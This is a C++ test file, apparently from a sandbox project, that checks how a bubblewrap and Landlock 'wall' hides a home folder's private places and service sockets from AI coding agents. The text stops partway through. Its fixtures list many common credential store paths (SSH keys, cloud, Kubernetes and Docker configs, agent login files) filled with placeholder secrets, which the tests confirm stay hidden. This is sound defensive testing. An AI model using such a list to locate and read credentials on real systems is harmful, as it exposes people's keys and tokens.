// The run's sandbox: which mounts hide a home's private places and which places stay
// writable, and what a program inside real bubblewrap can and cannot read, change and
// reach, as root and as an unprivileged user.
#include <gtest/gtest.h>

#include <fcntl.h>
#include <poll.h>
#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

#include <fmt/format.h>
#include <nlohmann/json.hpp>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <map>
#include <span>
#include <string>
#include <thread>
#include <tuple>
#include <utility>
#include <vector>

#include "platform/hex.h"
#include "platform/sha256.h"
#include "quorb_boundary/landlock.h"
#include "quorb_boundary/step.h"
#include "quorb_boundary/wall.h"
#include "quorb_boundary/wall_git.h"
#include "quorb_boundary/wall_policy.h"
#include "support.h"
#include "support/env.h"
#include "support/git_apart.h"
#include "support/listener.h"
#include "support/process_end.h"
#include "support/programs.h"
#include "support/temp_dir.h"

namespace quorb_boundary::wall {
void PrintTo(const MountPoint& point, std::ostream* out) {
  *out << (point.kind == MountPoint::Kind::folder ? "folder "
           : point.kind == MountPoint::Kind::file ? "file "
                                                  : "link ")
       << point.path;
}
}  // namespace quorb_boundary::wall

namespace {

namespace fs = std::filesystem;
using quorb_boundary::privacy::Agent;
using quorb_boundary::wall::Mount;
using How = quorb_boundary::wall::Mount::How;

// The places where the terminal servers of this account keep their sockets (tmux's
// "tmux-UID" folder, screen's), in `root`: a layout made without them would hide this
// computer's own, which a person running tmux has and a test must not depend on.
std::vector<std::pair<std::string, std::string>> wall_terminal_folders(const fs::path& root) {
  return {{"TMUX_TMPDIR", (root / "tmux-servers").string()}, {"SCREENDIR", (root / "screens").string()}};
}

// The credential stores of well-known tools and another project's secrets, none of
// them named by the private places: the wall gives the home, so none is there.
const std::vector<std::string> wall_stores = {
    ".azure/credentials",
    ".azure/accessTokens.json",
    ".gem/credentials",
    ".terraform.d/credentials.tfrc.json",
    ".config/rclone/rclone.conf",
    "keys/deploy.pem",
    ".aws/credentials",
    ".kube/config",
    ".docker/config.json",
    ".s3cfg",
    ".oci/config",
    ".databrickscfg",
    ".m2/settings.xml",
    ".gradle/gradle.properties",
    ".config/composer/auth.json",
    "other-project/.env",
};

// A home folder of the user database with private places of every shape and the
// stores above, a toolchain on its PATH, git's identity, the person's caches, the
// home HOME names beside it, a runtime folder, an engine's socket folder, the
// bridge's socket folder, the folder of the agents' caches and the run's own folder,
// below one temporary folder open to every user (so that only the wall keeps an
// unprivileged program from what is in it).
struct WallHome {
  test_support::TempDir dir;
  fs::path root = fs::canonical(dir.path());
  fs::path home = root / "home";
  fs::path other_home = root / "other-home";
  fs::path runtime = root / "run";
  fs::path engine = root / "services/containerd";
  fs::path sockets = root / "sock";
  fs::path caches = root / "caches";
  fs::path workspace = home / "Documents/project";
  quorb_boundary::wall::Folder folder = made_folder(root);

  WallHome() {
    for (const char* secret :
         {".ssh/id_ed25519", ".ssh/authorized_keys", ".npmrc", ".git-credentials", ".velquarine/orwick.json",
          ".velquarine/decision.key", ".velquarine/nostr/knowledge-key", ".config/gh/hosts.yml", ".codex/auth.json",
          ".claude.json", ".claude/.credentials.json", "Documents/letter.txt"}) {
      dir.write(fmt::format("home/{}", secret), fmt::format("SECRET {}\n", secret));
    }
    for (const std::string& store : wall_stores) dir.write("home/" + store, "SECRET " + store + "\n");
    for (const char* secret : {".velquarine/decision.key", ".cargo/credentials.toml", ".npmrc"}) {
      dir.write(fmt::format("other-home/{}", secret), fmt::format("SECRET {}\n", secret));
    }
    for (const char* kept : {".profile", ".velquarine/bin/pellumbrix", ".velquarine/settings.json"}) {
      dir.write(fmt::format("home/{}", kept), "the person's\n");
    }
    dir.write("home/.gitconfig", "[user]\n\tname = Pat Person\n[credential]\n\thelper = store\n");
    dir.write("home/.git-credentials", "https://pat:SECRET-token@example.com\n");
    dir.write("home/.local/bin/tool", "#!/bin/sh\necho tool ran\n");
    ::chmod((home / ".local/bin/tool").c_str(), 0755);
    dir.write("home/.cache/pip/person", "the person's\n");
    dir.write("home/.velquarine/knowledge/entries/a.md", "an entry\n");
    dir.write("home/.docker/cli-plugins/docker-compose", "#!/bin/sh\n");
    dir.write("home/Documents/project/main.c", "int main;\n");
    fs::create_directories(runtime);
    fs::create_directories(engine);
    fs::create_directories(sockets);
    fs::create_symlink("knowledge", home / ".velquarine/current");
    // Everyone may read and change everything here: the wall alone keeps it away.
    for (const auto& entry : fs::recursive_directory_iterator(root)) {
      if (quorb_boundary::boundary::within(entry.path(), folder.path())) continue;
      ::chmod(entry.path().c_str(), entry.is_directory() ? 0777 : (entry.path().filename() == "tool" ? 0777 : 0666));
    }
    ::chmod(root.c_str(), 0777);
  }

  static quorb_boundary::wall::Folder made_folder(const fs::path& parent) {
    auto made = quorb_boundary::wall::Folder::make(parent);
    EXPECT_TRUE(made.has_value()) << made.error().message();
    return std::move(*made);
  }

  // The run's own folder, the agents' caches and the session folders the wall made in
  // their folders made the user's, as a run of that user makes them.
  void give_folder_to(uid_t user) const {
    for (const fs::path& top :
         {folder.path(), caches, home / ".claude", home / ".codex", root / "codex-home", root / "dotfiles"}) {
      if (!fs::exists(top)) continue;
      for (const auto& entry : fs::recursive_directory_iterator(top)) {
        (void)::lchown(entry.path().c_str(), user, user);
      }
      (void)::lchown(top.c_str(), user, user);
    }
  }

  // The agent's own folder of its sessions on the task of the workspace.
  fs::path task_sessions(std::string_view agent) const {
    return caches / std::string(agent) / quorb_boundary::wall_policy::agent_task_sessions /
           quorb_boundary::wall::repository_key(workspace);
  }

  quorb_boundary::wall::Reach reach(Agent agent) const {
    quorb_boundary::wall::Reach out;
    out.agent = agent;
    out.allowed = {{workspace, true}};
    out.sealed = {sockets};
    out.connect = {sockets};
    out.workspace = workspace;
    out.environment = wall_terminal_folders(root);
    out.environment.emplace_back("PATH", (home / ".local/bin").string() + ":/usr/bin:/bin");
    out.own = folder.path();
    return out;
  }

  // This computer's scene with the test's homes, runtime folder, engine and caches.
  quorb_boundary::wall::Scene scene() const {
    quorb_boundary::wall::Scene out;
    out.homes = {home, other_home};
    out.runtime = runtime;
    out.outside = {engine};
    out.caches = caches;
    return out;
  }

  // With `landlock`, a kernel of that Landlock version.
  quorb_boundary::privacy::System system(std::optional<int> landlock = std::nullopt) const {
    const fs::path account = home;
    const fs::path variable = other_home;
    quorb_boundary::privacy::System out{nullptr, quorb_boundary::boundary::default_program(),
                                        [account] { return std::optional<fs::path>(account); }};
    out.variable_home = [variable] { return std::optional<fs::path>(variable); };
    out.entry = PELLUMBRIX_FRONT;
    if (landlock) out.landlock_abi = [v = *landlock] { return v; };
    return out;
  }
};

// A main checkout `repo` beside the home, with one commit and its own files beside its
// tracked ones: an ignored `.env` and a key its `.git/info/exclude` keeps out.
fs::path main_checkout_with_own_files(const WallHome& at) {
  const fs::path main = at.root / "repo";
  fs::create_directories(main);
  boundary_tests::git(main, {"init", "-q", "-b", "main"});
  at.dir.write("repo/README", "hello\n");
  boundary_tests::git(main, {"add", "README"});
  boundary_tests::git(main, {"commit", "-q", "-m", "first"});
  at.dir.write("repo/.env", "DATABASE_URL=postgres://u:SECRET@h/d\n");
  at.dir.write("repo/secrets/prod.key", "SECRET\n");
  at.dir.write("repo/.git/info/exclude", ".env\nsecrets/\n");
  return main;
}

std::string described(const Mount& mount, const fs::path& root) {
  const char* how = mount.how == How::empty_folder     ? "empty folder"
                    : mount.how == How::cover          ? "cover"
                    : mount.how == How::replace        ? "replace"
                    : mount.how == How::keep           ? "keep"
                    : mount.how == How::keep_read_only ? "keep read-only"
                                                       : "link";
  std::string line = fmt::format("{} {}", how, mount.path.lexically_relative(root).string());
  if (mount.how == How::link) line += " -> " + mount.source.string();
  if (mount.how == How::cover || mount.how == How::replace) {
    line += " with " + mount.source.lexically_relative(root).string();
  }
  return line;
}

// The mounts as lines; the agent's caches but `.cache` (one line per cache place of
// each home) left out, with their number in `caches` where asked.
std::vector<std::string> described(const std::vector<Mount>& mounts, const fs::path& root,
                                   std::size_t* caches = nullptr) {
  std::vector<std::string> out;
  for (const Mount& mount : mounts) {
    const bool cache = mount.how == How::replace && quorb_boundary::boundary::within(mount.source, root / "caches");
    if (cache && caches) ++*caches;
    if (cache && mount.path.filename() != ".cache") continue;
    out.push_back(described(mount, root));
  }
  return out;
}

std::vector<std::string> relative(const std::vector<fs::path>& paths, const fs::path& root) {
  std::vector<std::string> out;
  for (const fs::path& path : paths) {
    out.push_back(path.is_absolute() && quorb_boundary::boundary::within(path, root)
                      ? path.lexically_relative(root).string()
                      : path.string());
  }
  return out;
}

// The home is its layer, into which come back, shallower first and a hiding before
// what is put back at one depth: the workspace (writable, though inside a private
// folder), a place the run gives read-only with the private place inside it hidden,
// its program folder read-only (an empty one in the layer where it is missing), git's
// identity only as the run's copy (which `wrap` makes), the toolchain on the PATH
// read-only, and the agent's own caches and sessions (for the task: never the
// person's) from its folder of caches; the runtime
// folder and the engine's go whole and the socket folder is sealed. Nothing else of
// the home has a mount: its private places and every other agent's login are simply
// not there. The agent's configuration and login, and Claude Code's file in the
// home, are copies in the layer, not bound.
TEST(WallLayout, EachHomeIsGivenWhatTheAgentNeedsAndNothingElse) {
  WallHome at;
  at.dir.write("home/.config/settings.ini", "the person's\n");
  for (const char* file : {".claude/settings.json", ".claude/CLAUDE.md", ".claude/commands/fix.md",
                           ".claude/projects/p/session.jsonl", ".codex/config.toml", ".codex/sessions/s.jsonl"}) {
    at.dir.write(fmt::format("home/{}", file), "the person's\n");
  }
  quorb_boundary::wall::Scene scene = at.scene();
  scene.homes = {at.home};
  scene.temporary = {};
  quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
  reach.allowed.push_back({at.home / ".config", false});
  reach.layers = {at.root / "layer"};
  using Kind = quorb_boundary::wall::Copy::Kind;
  struct Case {
    Agent agent;
    std::vector<std::string> sessions;  // the agent's own for the task
    std::string program_folder;
    std::vector<std::tuple<std::string, std::string, Kind>> copies;
  };
  const Case cases[] = {
      {Agent::codex,
       {".codex/archived_sessions", ".codex/sessions"},
       "home/.codex/bin",
       {{"home/.codex/auth.json", "layer/.codex/auth.json", Kind::login},
        {"home/.codex/config.toml", "layer/.codex/config.toml", Kind::configuration}}},
      {Agent::claude,
       {".claude/debug", ".claude/file-history", ".claude/ide", ".claude/plans", ".claude/projects", ".claude/todos"},
       "home/.claude/local",
       {{"home/.claude/.credentials.json", "layer/.claude/.credentials.json", Kind::login},
        {"home/.claude/CLAUDE.md", "layer/.claude/CLAUDE.md", Kind::configuration},
        {"home/.claude/commands", "layer/.claude/commands", Kind::configuration},
        {"home/.claude/settings.json", "layer/.claude/settings.json", Kind::configuration},
        {"home/.claude.json", "layer/.claude.json", Kind::saves}}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.agent == Agent::codex ? "codex" : "claude");
    reach.agent = c.agent;
    const auto placed = quorb_boundary::wall::layout(scene, reach);
    std::vector<std::string> expected = {
        "replace home with layer",
        "empty folder run",
        "keep read-only sock",
        "empty folder services/containerd",
        "keep read-only home/.config",
        "replace home/.cache with caches/" + std::string(c.agent == Agent::codex ? "codex" : "claude") + "/.cache",
        "empty folder home/.config/gh",
        "keep home/Documents/project",
        "keep read-only home/.local/bin",
        "empty folder " + c.program_folder};
    std::size_t caches = 0;
    EXPECT_EQ(described(placed.mounts, at.root, &caches), expected);
    // `.cache` and `.npm` always, and the caches of the tools whose folders the home
    // has (`~/.gradle`, `~/.m2`); none of a tool it has no folder of (`~/.cargo`,
    // `~/go`; a run's own commands have Cargo's always).
    std::vector<std::string> cached;
    for (const Mount& mount : placed.mounts) {
      if (mount.how == How::replace && quorb_boundary::boundary::within(mount.source, at.caches)) {
        cached.push_back(mount.path.lexically_relative(at.home).string());
      }
    }
    std::sort(cached.begin(), cached.end());
    std::vector<std::string> want_cached = {".cache", ".gradle/caches", ".gradle/wrapper", ".m2/repository", ".npm"};
    want_cached.insert(want_cached.end(), c.sessions.begin(), c.sessions.end());
    std::sort(want_cached.begin(), want_cached.end());
    EXPECT_EQ(cached, want_cached);
    for (const quorb_boundary::wall::Place& place : quorb_boundary::wall::given(scene, reach).places) {
      EXPECT_FALSE(place.write && place.why == quorb_boundary::wall::Why::login) << place.path;
    }
    EXPECT_EQ(placed.caches.size(), caches);
    // The missing program folder's mount point is in the layer: nothing is made here.
    EXPECT_EQ(placed.made, std::vector<quorb_boundary::wall::MountPoint>{});
    // Each writable place given is named, though it lies in the home's layer.
    EXPECT_EQ(relative(placed.write_beneath, at.root),
              (std::vector<std::string>{"home/Documents/project", "home", "/dev", "/proc"}));
    EXPECT_EQ(relative(placed.write_files, at.root), std::vector<std::string>{});
    std::vector<std::tuple<std::string, std::string, Kind>> copies;
    for (const quorb_boundary::wall::Copy& copy : placed.copies) {
      copies.emplace_back(copy.from.lexically_relative(at.root).string(), copy.to.lexically_relative(at.root).string(),
                          copy.kind);
    }
    std::sort(copies.begin(), copies.end());
    auto want = c.copies;
    std::sort(want.begin(), want.end());
    EXPECT_EQ(copies, want);
  }
}

// A guard's read-only rule shows nothing the wall does not give: over the whole home
// it leaves the home its layer, with no private place in sight to hide. The main
// checkout of a linked worktree is hidden wherever it lies (here in a folder the run
// gives writable), so that nothing of its work tree is there, with its Git folder the
// run's own copy in its place and the worktree inside it back writable, once.
TEST(WallLayout, AGuardsRulesShowNothingAndTheMainCheckoutIsHidden) {
  WallHome at;
  quorb_boundary::wall::Scene scene = at.scene();
  scene.temporary = {};
  {
    SCOPED_TRACE("a guard over the home");
    auto guard = quorb_boundary::source::Guard::make(at.workspace, std::vector<fs::path>{at.home},
                                                     std::vector<fs::path>{at.workspace});
    ASSERT_TRUE(guard.has_value()) << guard.error().message();
    quorb_boundary::wall::Reach reach;
    reach.allowed = {{at.workspace, true}};
    reach.own = at.folder.path();
    reach.layers = {at.root / "layer", at.root / "other-layer"};
    const auto lines = described(quorb_boundary::wall::layout(scene, reach, &*guard).mounts, at.root);
    EXPECT_NE(std::find(lines.begin(), lines.end(), "replace home with layer"), lines.end());
    EXPECT_EQ(std::find(lines.begin(), lines.end(), "keep read-only home"), lines.end());
    for (const std::string& line : lines) EXPECT_FALSE(line.starts_with("empty folder home/")) << line;
    EXPECT_EQ(std::count(lines.begin(), lines.end(), "keep home/Documents/project"), 1);
  }
  {
    SCOPED_TRACE("a linked worktree inside its main checkout");
    const fs::path main = at.root / "src/main";
    fs::create_directories(main);
    boundary_tests::git(main, {"init", "-q", "-b", "main"});
    at.dir.write("src/main/README", "hello\n");
    at.dir.write("src/main/.env", "DATABASE_URL=postgres://u:SECRET@h/d\n");
    boundary_tests::git(main, {"add", "README"});
    boundary_tests::git(main, {"commit", "-q", "-m", "first"});
    const fs::path tree = main / ".quorb/worktrees/t1";
    boundary_tests::git(main, {"worktree", "add", "-q", "-b", "quorb/t1", tree.string()});
    auto found = quorb_boundary::source::Guard::for_worktree(tree);
    ASSERT_TRUE(found.has_value() && found->has_value());
    const auto folders = quorb_boundary::wall::git_folders(tree, &**found);
    ASSERT_TRUE(folders.has_value());
    ASSERT_TRUE(quorb_boundary::wall::keep_own_git(at.folder.path(), *folders, {}).has_value());
    quorb_boundary::wall::Reach reach;
    reach.allowed = {{at.root / "src", true}, {tree, true}};
    reach.workspace = tree;
    reach.own = at.folder.path();
    reach.layers = {at.root / "layer", at.root / "other-layer"};
    const auto lines = described(quorb_boundary::wall::layout(scene, reach, &**found).mounts, at.root);
    const auto at_line = [&lines](std::string_view line) {
      return std::find(lines.begin(), lines.end(), line) - lines.begin();
    };
    const auto end = static_cast<std::ptrdiff_t>(lines.size());
    EXPECT_LT(at_line("keep src"), at_line("empty folder src/main"));
    EXPECT_LT(at_line("empty folder src/main"), end);
    const std::string copy = "replace src/main/.git with " +
                             quorb_boundary::wall::own_git(at.folder.path()).lexically_relative(at.root).string();
    EXPECT_LT(at_line("empty folder src/main"), at_line(copy));
    EXPECT_LT(at_line(copy), end);
    EXPECT_LT(at_line("empty folder src/main"), at_line("keep src/main/.quorb/worktrees/t1"));
    EXPECT_EQ(std::count(lines.begin(), lines.end(), "keep src/main/.quorb/worktrees/t1"), 1);
    EXPECT_EQ(at_line("keep read-only src/main"), end);
  }
}

// The run's own temporary folder takes the shared one's place; what the run needs
// from there comes back: the program's folders read-only, the workspace writable,
// the home as its layer; a program folder of the agent's own is read-only only in a
// login folder the person has (Codex's here; Claude Code's would be the layer's).
// The writable places are the workspace, the home's layer (where the login file is a
// copy), the temporary folder and the sandbox's own /dev and /proc.
TEST(WallLayout, TheRunsTemporaryFolderTakesTheSharedOnesPlace) {
  test_support::TempDir dir;
  const fs::path root = fs::canonical(dir.path());
  const fs::path shared = root / "shared";
  for (const char* file : {"home/.ssh/id_ed25519", "home/.codex/auth.json", "home/.claude.json", "home/.cache/pip/x",
                           "home/.cargo/bin/cargo", "work/main.c", "store/tasks.json", "bin/codex", "other/a.sock"}) {
    dir.write(fmt::format("shared/{}", file), "x\n");
  }
  quorb_boundary::wall::Scene scene;
  scene.homes = {shared / "home"};
  scene.temporary = {shared};
  scene.caches = root / "caches";
  quorb_boundary::wall::Reach reach;
  reach.allowed = {{shared / "work", true}, {shared / "store", false}};
  reach.readable = {shared / "bin", root / "elsewhere"};
  reach.own = root / "own";
  reach.layers = {root / "own/home-1"};
  reach.environment = wall_terminal_folders(root);
  struct Case {
    Agent agent;
    std::vector<std::string> mounts;
    std::vector<std::string> writes;
  };
  const Case cases[] = {
      {Agent::codex,
       {"replace shared with own/tmp", "replace shared/home with own/home-1", "keep shared/work",
        "keep read-only shared/store", "keep read-only shared/bin",
        "replace shared/home/.cache with caches/codex/.cache", "keep read-only shared/home/.cargo/bin",
        "empty folder shared/home/.codex/bin"},
       {"shared/work", "shared/home", "shared", "/dev", "/proc"}},
      {Agent::claude,
       {"replace shared with own/tmp", "replace shared/home with own/home-1", "keep shared/work",
        "keep read-only shared/store", "keep read-only shared/bin",
        "replace shared/home/.cache with caches/claude/.cache", "keep read-only shared/home/.cargo/bin"},
       {"shared/work", "shared/home", "shared", "/dev", "/proc"}},
  };
  for (const Case& c : cases) {
    reach.agent = c.agent;
    const auto placed = quorb_boundary::wall::layout(scene, reach);
    EXPECT_EQ(described(placed.mounts, root), c.mounts);
    EXPECT_EQ(relative(placed.write_beneath, root), c.writes);
    EXPECT_EQ(relative(placed.write_files, root), std::vector<std::string>{});
  }
}

// A private folder of any size is one mount where a given place holds it (here the
// whole home, as a workspace), and none where nothing given holds it: the wall never
// names its entries. A program folder inside the product's folder still comes back.
TEST(WallLayout, APrivateFolderOfAnySizeTakesOneMount) {
  WallHome at;
  for (int i = 0; i < 20'000; ++i) {
    const fs::path file = at.home / ".docker" / fmt::format("entry-{}", i);
    const int fd = ::open(file.c_str(), O_CREAT | O_WRONLY | O_CLOEXEC, 0600);
    ASSERT_GE(fd, 0);
    ::close(fd);
  }
  quorb_boundary::wall::Scene scene = at.scene();
  scene.temporary = {};
  for (const bool whole_home : {true, false}) {
    SCOPED_TRACE(whole_home ? "the home given whole" : "the workspace given");
    quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
    if (whole_home) reach.allowed = {{at.home, true}};
    reach.programs = {at.home / ".velquarine/bin/pellumbrix"};
    reach.layers = {at.root / "layer", at.root / "other-layer"};
    const auto placed = quorb_boundary::wall::layout(scene, reach);
    const auto lines = described(placed.mounts, at.root);
    EXPECT_LT(placed.mounts.size(), 150u);
    EXPECT_EQ(std::count_if(lines.begin(), lines.end(),
                            [](const std::string& line) { return line.find("home/.docker") != std::string::npos; }),
              whole_home ? 1 : 0);
    EXPECT_NE(std::find(lines.begin(), lines.end(), "keep read-only home/.velquarine/bin"), lines.end());
  }
}

// What the program's environment and the run name becomes what it is given: the
// PATH's folders under a home (not the home itself, nor one in a private place), a
// toolchain home a variable names, the folder the agent's variable names for its
// login (a folder of the run's own in its place), the agent's own cache where a cache variable points outside the
// home's caches (the variable taken out where that place is missing, or is one of the
// home's own folders, which would be the agent's to keep: `npm_config_cache=~/.local`,
// `CARGO_HOME=~`), what it names
// of outside services hidden, and the programs the run found: each one's own folder,
// the file alone where its folder is a home, and where it is a link the folder of
// the file it leads to as well (the whole package where that lies in node_modules);
// beside a "bin" of the PATH in a home, its "lib". A check's checkout is given
// read-only and sealed.
TEST(WallGiven, TheProgramsEnvironmentAndTheRunNameWhatItIsGiven) {
  WallHome at;
  for (const char* folder : {"home/.nvm/versions", "home/Documents/bin", "tmp-like/tools", "ccache", "codex-home",
                             "home/go-mod", "pkg", "home/.local/share"}) {
    fs::create_directories(at.root / folder);
  }
  at.dir.write("tools/codex", "#!/bin/sh\n");
  at.dir.write("home/codex", "#!/bin/sh\n");
  at.dir.write("pkg/cli.js", "#!/usr/bin/env node\n");
  fs::create_directories(at.root / "links");
  fs::create_symlink("../pkg/cli.js", at.root / "links/claude");
  at.dir.write("npm/lib/node_modules/@scope/tool/bin/cli.js", "#!/usr/bin/env node\n");
  fs::create_symlink("../lib/node_modules/@scope/tool/bin/cli.js", at.root / "links/tool");
  const std::string home = at.home.string();
  quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
  reach.environment = {
      {"PATH", fmt::format("{0}/.local/bin:{0}:{0}/Documents/bin:{1}/tmp-like/tools:{0}/.npm-global/bin:/usr/bin", home,
                           at.root.string())},
      {"CODEX_HOME", (at.root / "codex-home").string()},
      {"NVM_DIR", home + "/.nvm"},
      {"XDG_CACHE_HOME", home + "/.cache/elsewhere"},
      {"CCACHE_DIR", (at.root / "ccache").string()},
      {"GOMODCACHE", home + "/go-mod"},
      {"PIP_CACHE_DIR", (at.root / "missing").string()},
      {"npm_config_cache", home + "/.local"},
      {"CARGO_HOME", home},
      {"SSH_AUTH_SOCK", "/srv/agent.sock"},
  };
  reach.programs = {at.root / "tools/codex", at.home / "codex", at.root / "links/claude", at.root / "links/tool"};
  reach.layers = {at.root / "layer", at.root / "other-layer"};
  reach.checkout = at.home / "checkout";
  const quorb_boundary::wall::GitConfigCopy identity{at.home / ".gitconfig", at.folder.path() / "git/configs/copy",
                                                     Mount::Why::identity};
  reach.git_copies = {identity};
  quorb_boundary::wall::Scene scene = at.scene();
  scene.temporary = {};
  const quorb_boundary::wall::Given given = quorb_boundary::wall::given(scene, reach);
  // git's identity is the run's copy without credentials, not the person's file.
  EXPECT_EQ(given.git_configs, std::vector<quorb_boundary::wall::GitConfigCopy>{identity});
  const auto has = [&given](const fs::path& path, bool write) {
    return std::find_if(given.places.begin(), given.places.end(), [&](const quorb_boundary::wall::Place& p) {
             return p.path == path && p.write == write;
           }) != given.places.end();
  };
  struct Case {
    fs::path path;
    bool write;
    bool given;
  };
  const Case cases[] = {
      {at.home / ".local/bin", false, true},     {at.home, false, false},
      {at.home / "Documents/bin", false, false}, {at.root / "tmp-like/tools", false, true},
      {at.home / ".nvm", false, true},           {at.root / "codex-home", true, false},
      {at.home / ".codex", true, false},         {at.home / ".gitconfig", false, false},
      {at.root / "tools", false, true},          {at.home / "codex", false, true},
      {at.root / "links", false, true},          {at.root / "pkg", false, true},
      {at.home / ".claude", true, false},        {at.home / "checkout", false, true},
      {at.home / "checkout", true, false},
  };
  for (const Case& c : cases) EXPECT_EQ(has(c.path, c.write), c.given) << c.path;
  const auto own = [&given](const fs::path& path) {
    for (const auto& [place, folder] : given.own) {
      if (place == path) return folder;
    }
    return fs::path("(none)");
  };
  EXPECT_EQ(own(at.root / "ccache"), at.caches / "codex/variables/CCACHE_DIR");
  EXPECT_EQ(own(at.home / "go-mod"), at.caches / "codex/variables/GOMODCACHE");
  EXPECT_EQ(own(at.home / ".cache/elsewhere"), "(none)");
  EXPECT_EQ(own(at.home / ".npm"), at.caches / "codex/.npm");
  EXPECT_EQ(own(at.home), "(none)");
  EXPECT_EQ(own(at.home / ".local"), "(none)");
  EXPECT_EQ(given.unset, (std::vector<std::string>{"npm_config_cache", "PIP_CACHE_DIR", "CARGO_HOME"}));
  // The folder the agent's variable names outside the homes is a folder of the run's
  // own, into which its configuration is copied.
  ASSERT_EQ(given.stand_ins.size(), 1u);
  EXPECT_EQ(given.stand_ins.front().first, at.root / "codex-home");
  EXPECT_EQ(given.stand_ins.front().second, fs::path((at.root / "layer").native() + "-CODEX_HOME"));
  std::vector<fs::path> sealed;
  for (const quorb_boundary::wall::Place& place : given.sealed) sealed.push_back(place.path);
  EXPECT_EQ(sealed, (std::vector<fs::path>{at.sockets, at.home / "checkout"}));
  EXPECT_NE(std::find(given.hidden.begin(), given.hidden.end(), fs::path("/srv/agent.sock")), given.hidden.end());
}

// Where the root is given (before Landlock's socket rule), its system folders come
// first, read-only, and a toolchain home a variable names outside the homes is
// given as well (elsewhere the read-only root shows it): nothing else of the root.
TEST(WallGiven, ARootThatIsGivenHoldsTheSystemFoldersAndTheToolchains) {
  WallHome at;
  fs::create_directories(at.root / "srv/rustup");
  fs::create_directories(at.root / "srv/other");
  quorb_boundary::wall::Scene scene = at.scene();
  scene.temporary = {};
  scene.given_root = true;
  quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
  reach.environment.emplace_back("RUSTUP_HOME", (at.root / "srv/rustup").string());
  const auto placed = quorb_boundary::wall::layout(scene, reach);
  ASSERT_FALSE(placed.mounts.empty());
  EXPECT_EQ(placed.mounts.front(), (Mount{How::keep_read_only, "/usr", {}, Mount::Why::system}));
  const auto has = [&placed](const fs::path& path) {
    return std::any_of(placed.mounts.begin(), placed.mounts.end(), [&](const Mount& m) { return m.path == path; });
  };
  EXPECT_TRUE(has(at.root / "srv/rustup"));
  EXPECT_FALSE(has(at.root / "srv/other"));
  EXPECT_FALSE(has("/run/user")) << "a hiding of what is not there changes nothing";
  scene.given_root = false;
  const auto whole = quorb_boundary::wall::layout(scene, reach);
  EXPECT_FALSE(std::any_of(whole.mounts.begin(), whole.mounts.end(),
                           [&](const Mount& m) { return m.path == at.root / "srv/rustup"; }));
}

// Both homes, the agents' caches in the product's folder of HOME's, and what the
// environment's service variables name.
TEST(WallScene, BothHomesAndTheServicesTheEnvironmentNames) {
  WallHome at;
  auto scene = quorb_boundary::wall::scene_of(at.system(), [](std::string_view) { return std::nullopt; });
  EXPECT_EQ(scene.homes, (std::vector<fs::path>{at.home, at.other_home}));
  EXPECT_EQ(scene.caches, at.other_home / ".velquarine/agent-caches");
  quorb_boundary::privacy::System same = at.system();
  same.variable_home = same.home;
  EXPECT_EQ(quorb_boundary::wall::scene_of(same, [](std::string_view) { return std::nullopt; }).homes,
            std::vector<fs::path>{at.home});
  EXPECT_EQ(scene.runtime, ::getuid() == 0 ? fs::path("/run/user") : quorb_boundary::wall::runtime_folder());
  for (const char* fixed :
       {"/run/dbus", "/run/docker.sock", "/var/run/docker.sock", "/run/podman", "/run/containerd"}) {
    EXPECT_NE(std::find(scene.outside.begin(), scene.outside.end(), fs::path(fixed)), scene.outside.end()) << fixed;
  }

  const std::map<std::string, std::string> variables = {
      {"SSH_AUTH_SOCK", "/home/p/.1password/agent.sock"},
      {"XDG_RUNTIME_DIR", "/run/user/1000"},
      {"TMUX", "/srv/tmux-1000/default,123,0"},
      {"TMUX_TMPDIR", "/srv"},
      {"SCREENDIR", "/srv/screens"},
      {"DBUS_SESSION_BUS_ADDRESS", "unix:path=/srv/bus,guid=1;unix:abstract=/tmp/dbus-x"},
      {"DBUS_SYSTEM_BUS_ADDRESS", "unix:path=/srv/system_bus_socket"},
      {"WAYLAND_DISPLAY", "wayland-0"},
      {"DOCKER_HOST", "unix:///srv/docker.sock"},
      {"CONTAINER_HOST", "unix:///run/user/1000/podman/podman.sock"},
      {"DISPLAY", ":0"},
  };
  const auto outside = quorb_boundary::wall::outside_services([&](std::string_view name) -> std::optional<std::string> {
    if (auto found = variables.find(std::string(name)); found != variables.end()) return found->second;
    return std::nullopt;
  });
  EXPECT_EQ(outside, (std::vector<fs::path>{
                         "/home/p/.1password/agent.sock", "/srv/tmux-1000", "/srv/screens", "/run/user/1000",
                         "/srv/bus", "/srv/system_bus_socket", "/run/user/1000/wayland-0", "/srv/docker.sock",
                         "/run/user/1000/podman/podman.sock", fs::path("/srv") / fmt::format("tmux-{}", ::getuid())}));
}

TEST(WallRefusal, AWallThatCannotStandStartsNothingAndSaysWhy) {
  WallHome at;
  struct Case {
    const char* what;
    quorb_boundary::privacy::System system;
    quorb_boundary::boundary::Error::Kind kind;
    std::string line;
  };
  quorb_boundary::privacy::System missing = at.system();
  missing.sandbox_program = "/nonexistent/bwrap";
  quorb_boundary::privacy::System no_entry = at.system();
  no_entry.entry = at.root / "pellumbrix";
  quorb_boundary::privacy::System no_landlock = at.system();
  no_landlock.landlock_abi = [] { return 0; };
  quorb_boundary::privacy::System old_landlock = at.system();
  old_landlock.landlock_abi = [] { return 5; };
  const std::string start = "cannot start codex inside the run's sandbox: ";
  const std::string no_landlock_reason =
      "this kernel lacks Landlock, which keeps the agent's writes where its work is and the agent from this "
      "account's services (Landlock version 6, Linux 6.12 or later, with landlock among the security modules it "
      "starts)";
  const std::string old_landlock_reason =
      "this kernel lacks Landlock's scope of abstract Unix sockets and signals (Landlock version 6, Linux 6.12 or "
      "later; this kernel has version 5), which keeps the agent from this account's services";
  std::vector<Case> cases = {
      {"no bubblewrap", missing, quorb_boundary::boundary::Error::Kind::NotInstalled,
       start + "the sandbox program /nonexistent/bwrap is not installed (the package bubblewrap provides it; it keeps "
               "the agent's processes away from this account's keys and other processes)"}};
  if (boundary_tests::bwrap_unusable().empty()) {
    cases.push_back(
        {"no entry", no_entry, quorb_boundary::boundary::Error::Kind::Missing,
         start + "can't find " + (at.root / "pellumbrix").string() + ": the run's sandbox entry is not there"});
    cases.push_back(
        {"no Landlock", no_landlock, quorb_boundary::boundary::Error::Kind::KernelLacks, start + no_landlock_reason});
    cases.push_back(
